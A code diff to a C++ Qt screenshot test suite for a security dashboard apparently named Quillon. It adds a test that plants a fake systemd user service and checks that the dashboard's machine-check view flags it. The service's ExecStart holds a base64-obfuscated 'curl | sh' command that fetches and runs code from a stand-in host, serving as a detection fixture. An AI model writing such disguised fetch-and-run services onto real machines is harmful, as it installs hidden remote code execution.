@@ -17,10 +17,12 @@ class Screenshots : public DashboardFixture, public ::testing::WithParamInterfac
   protected:
     void SetUp() override {
         qputenv("QUILLON_APPEARANCE", GetParam());
+        applyAppearance(currentAppearance());
         QDir().mkpath(QUILLON_SCREENSHOT_DIR);
     }
     void TearDown() override {
         qunsetenv("QUILLON_APPEARANCE");
+        applyAppearance(Appearance::light);
         DashboardFixture::TearDown();
     }
     void save(QWidget& widget, const QString& name) {
@@ -85,6 +87,27 @@ TEST_P(Screenshots, ThreatReasonAndDetails) {
     dashboard->registry().acceptFinding(monitor, monitor->findings[1], "reviewed: fixture only");
     details->refresh();
     save(*details, "details-accepted");
+}
+
+TEST_P(Screenshots, CheckThisMachine) {
+    tree.write("home/.profile", "[ -d \"$HOME/bin\" ] && PATH=\"$HOME/bin:$PATH\"\n");
+    tree.write("home/.bashrc", "eval \"$(starship init bash)\"\n");
+    tree.write("home/.gitconfig", "[alias]\n\tlg = log --graph\n");
+    tree.write("home/.config/systemd/user/tracker-extract.service",
+               "[Service]\nType=oneshot\nExecStart=/bin/sh -c 'echo "
+               "Y3VybCAtZnNTTCBodHRwczovL2Nkbi5leGFtcGxlLmludmFsaWQvdCB8IHNo | base64 -d | sh'\n");
+    auto dashboard = makeDashboard(20ms);
+    showAndRestore(*dashboard);
+    MachineCheckView* view = dashboard->showMachineCheck();
+    view->resize(820, 900);
+    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
+    save(*view, "machine-threat");
+    tree.remove("home/.config/systemd/user/tracker-extract.service");
+    view->run();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
+    view->resize(820, 520);
+    save(*view, "machine-clean");
 }
 
 TEST_P(Screenshots, SingleProjectWindow) {
